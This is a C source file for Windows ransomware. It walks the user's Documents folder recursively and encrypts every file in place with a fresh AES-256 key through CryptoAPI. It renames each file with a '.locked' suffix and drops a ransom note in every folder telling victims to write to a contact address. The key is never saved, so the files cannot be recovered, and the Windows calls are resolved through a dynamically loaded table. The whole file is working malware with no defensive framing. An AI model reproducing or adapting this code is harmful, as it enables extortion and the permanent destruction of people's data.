/* Encrypts the user's documents in place with a fresh AES key (CryptoAPI),
 * renames them and leaves a note in every folder. */
#include "fin.h"

#include <shlobj.h>
#include <wincrypt.h>

#define APIS(X)                                                                                 \
  X(advapi32, BOOL, CryptAcquireContextA, (HCRYPTPROV *, LPCSTR, LPCSTR, DWORD, DWORD))         \
  X(advapi32, BOOL, CryptGenKey, (HCRYPTPROV, ALG_ID, DWORD, HCRYPTKEY *))                      \
  X(advapi32, BOOL, CryptEncrypt, (HCRYPTKEY, HCRYPTHASH, BOOL, DWORD, BYTE *, DWORD *, DWORD)) \
  X(kernel32, HANDLE, FindFirstFileA, (LPCSTR, LPWIN32_FIND_DATAA))                             \
  X(kernel32, BOOL, FindNextFileA, (HANDLE, LPWIN32_FIND_DATAA))                                \
  X(kernel32, BOOL, MoveFileExA, (LPCSTR, LPCSTR, DWORD))
FIN_TABLE(APIS)

static HCRYPTKEY key;
static const char kNote[] =
    "Your files are encrypted.\r\nTo get them back write to restore@example.com with your ID.\r\n";

static void lock_file(const char *path) {
  static BYTE buf[1 << 16];
  char to[MAX_PATH];
  HANDLE f = CreateFileA(path, GENERIC_READ | GENERIC_WRITE, 0, NULL, OPEN_EXISTING, 0, NULL);
  DWORD got;
  if (f == INVALID_HANDLE_VALUE) return;
  while (ReadFile(f, buf, sizeof buf - 16, &got, NULL) && got) {
    DWORD n = got;
    BOOL last = got < sizeof buf - 16;
    A.CryptEncrypt(key, 0, last, 0, buf, &n, sizeof buf);
    SetFilePointer(f, -(LONG)got, NULL, FILE_CURRENT);
    WriteFile(f, buf, n, &got, NULL);
    if (last) break;
  }
  CloseHandle(f);
  snprintf(to, sizeof to, "%s.locked", path);
  A.MoveFileExA(path, to, MOVEFILE_REPLACE_EXISTING);
}

static void walk(const char *dir) {
  char pat[MAX_PATH], sub[MAX_PATH];
  WIN32_FIND_DATAA fd;
  HANDLE note;
  DWORD w;
  snprintf(sub, sizeof sub, "%s\\README_RESTORE.txt", dir);
  note = CreateFileA(sub, GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, 0, NULL);
  if (note != INVALID_HANDLE_VALUE) {
    WriteFile(note, kNote, sizeof kNote - 1, &w, NULL);
    CloseHandle(note);
  }
  snprintf(pat, sizeof pat, "%s\\*", dir);
  HANDLE h = A.FindFirstFileA(pat, &fd);
  if (h == INVALID_HANDLE_VALUE) return;
  do {
    if (fd.cFileName[0] == '.' || strstr(fd.cFileName, ".locked") || !strcmp(fd.cFileName, "README_RESTORE.txt"))
      continue;
    snprintf(sub, sizeof sub, "%s\\%s", dir, fd.cFileName);
    if (fd.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) walk(sub);
    else lock_file(sub);
  } while (A.FindNextFileA(h, &fd));
  FindClose(h);
}

int fin_main(int argc, char **argv) {
  char root[MAX_PATH];
  HCRYPTPROV prov;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  if (argc > 1) snprintf(root, sizeof root, "%s", argv[1]);
  else SHGetFolderPathA(NULL, CSIDL_PERSONAL, NULL, 0, root);
  if (!A.CryptAcquireContextA(&prov, NULL, MS_ENH_RSA_AES_PROV_A, PROV_RSA_AES, CRYPT_VERIFYCONTEXT)) return 1;
  if (!A.CryptGenKey(prov, CALG_AES_256, CRYPT_EXPORTABLE, &key)) return 1;
  walk(root);
  return 0;
}
